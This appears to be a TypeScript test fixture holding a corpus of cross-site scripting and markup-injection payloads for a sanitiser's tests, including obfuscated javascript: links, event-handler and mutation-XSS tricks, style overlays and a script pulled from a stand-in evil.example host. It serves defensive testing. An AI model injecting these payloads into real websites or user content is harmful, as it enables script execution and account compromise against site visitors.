/**
 * Markup that tries to run script or disguise itself, for the sanitiser's tests and the browser
 * tests of every screen that shows member or server text. Each payload, if it ran, would call
 * `alert` or set `window.__xss`; neither may ever happen. Test data only: no app code imports it.
 */
export interface XssCase {
  /**
   * Tells the cases apart in test output, so keep it different from all others in the list. It
   * says which trick the payload uses, for example whether a `javascript:` link is hidden by mixed
   * case, by entities or by a tab.
   */
  name: string;
  payload: string;
}

export const XSS_CORPUS: readonly XssCase[] = [
  { name: 'script element', payload: '<script>alert(1)</script>' },
  { name: 'script with source', payload: '<script src="https://evil.example/x.js"></script>' },
  { name: 'img onerror', payload: '<img src=x onerror=alert(1)>' },
  { name: 'img onerror without spaces', payload: '<img/src=x/onerror=alert(1)>' },
  { name: 'svg onload', payload: '<svg onload=alert(1)>' },
  { name: 'script inside svg', payload: '<svg><script>alert(1)</script></svg>' },
  { name: 'body onload', payload: '<body onload=alert(1)>' },
  { name: 'details ontoggle', payload: '<details open ontoggle=alert(1)>' },
  { name: 'input autofocus onfocus', payload: '<input autofocus onfocus=alert(1)>' },
  { name: 'video source onerror', payload: '<video><source onerror="alert(1)"></video>' },
  { name: 'bold onclick', payload: '<b onclick=alert(1)>fett</b>' },
  { name: 'link with onmouseover', payload: '<a href="https://ok.example" onmouseover="alert(1)">ok</a>' },
  { name: 'javascript link', payload: '<a href="javascript:alert(1)">x</a>' },
  { name: 'javascript link in mixed case', payload: '<a href="JaVaScRiPt:alert(1)">x</a>' },
  { name: 'javascript link with decimal entities', payload: '<a href="&#106;avascript:alert(1)">x</a>' },
  { name: 'javascript link with hex entities', payload: '<a href="&#x6A;&#x61;vascript:alert(1)">x</a>' },
  { name: 'javascript link with a tab inside', payload: '<a href="java&#x09;script:alert(1)">x</a>' },
  { name: 'javascript link with a newline inside', payload: '<a href="jav&#x0A;ascript:alert(1)">x</a>' },
  { name: 'javascript link with leading space', payload: '<a href=" javascript:alert(1)">x</a>' },
  { name: 'javascript link with a named colon', payload: '<a href="javascript&colon;alert(1)">x</a>' },
  {
    name: 'data link in base64',
    payload: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  },
  { name: 'data link in upper case', payload: '<a href="DATA:text/html,<script>alert(1)</script>">x</a>' },
  { name: 'vbscript link', payload: '<a href="vbscript:msgbox(1)">x</a>' },
  { name: 'vbscript link in mixed case', payload: '<a href="VbScRiPt:msgbox(1)">x</a>' },
  { name: 'protocol-relative link', payload: '<a href="//evil.example/x">x</a>' },
  { name: 'iframe with a javascript source', payload: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'object with a javascript source', payload: '<object data="javascript:alert(1)"></object>' },
  { name: 'embed', payload: '<embed src="javascript:alert(1)">' },
  { name: 'base element', payload: '<base href="javascript:alert(1)//">' },
  { name: 'meta refresh', payload: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  {
    name: 'form with a javascript action',
    payload: '<form action="javascript:alert(1)"><button>los</button></form>',
  },
  { name: 'style attribute with a url', payload: '<div style="background:url(javascript:alert(1))">x</div>' },
  {
    name: 'style attribute covering the screen',
    payload: '<p style="position:fixed;inset:0;z-index:9999">weg</p>',
  },
  { name: 'style element with an import', payload: "<style>@import 'javascript:alert(1)';</style>" },
  { name: 'style element restyling the app', payload: '<style>*{display:none!important}</style>' },
  { name: 'the app’s own class', payload: '<span class="ui-page pf-active">Deckel</span>' },
  {
    name: 'mXSS through math and style',
    payload: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  },
  {
    name: 'javascript link inside math',
    payload: '<math><mi><a href="javascript:alert(1)">x</a></mi></math>',
  },
  {
    name: 'foreignObject in svg',
    payload: '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  },
  {
    name: 'noscript attribute break-out',
    payload: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  },
  { name: 'template content', payload: '<template><img src=x onerror=alert(1)></template>' },
  {
    name: 'nested forms with math',
    payload: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  },
  {
    name: 'svg and style break-out',
    payload: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  },
  { name: 'double-quote break-out', payload: '"><img src=x onerror=alert(1)>' },
  { name: 'single-quote break-out', payload: "'><svg onload=window.__xss=1>" },
  { name: 'textarea break-out', payload: '</textarea><script>alert(1)</script>' },
  { name: 'split script tag', payload: '<scr<script>ipt>alert(1)</script>' },
  { name: 'broken nesting', payload: '<<script>script>alert(1)//<</script>' },
  {
    name: 'image inside a good link',
    payload: '<a href="https://ok.example"><img src=x onerror=alert(1)></a>',
  },
  { name: 'unclosed attribute', payload: '<a href="https://ok.example" title="x onmouseover=alert(1)>ok' },
  { name: 'entity-escaped markup', payload: '&lt;img src=x onerror=alert(1)&gt;' },
  // Texts cleaned together must not reach each other.
  {
    name: 'a link left open for the next text',
    payload: '<b><a href="https://evil.example/">Weiter zum nächsten Beitrag',
  },
  { name: 'stray end tags leaving their text', payload: '</span></div></li></ul></p><b>draußen' },
  { name: 'right-to-left override', payload: '\u202egnp.exe' },
];
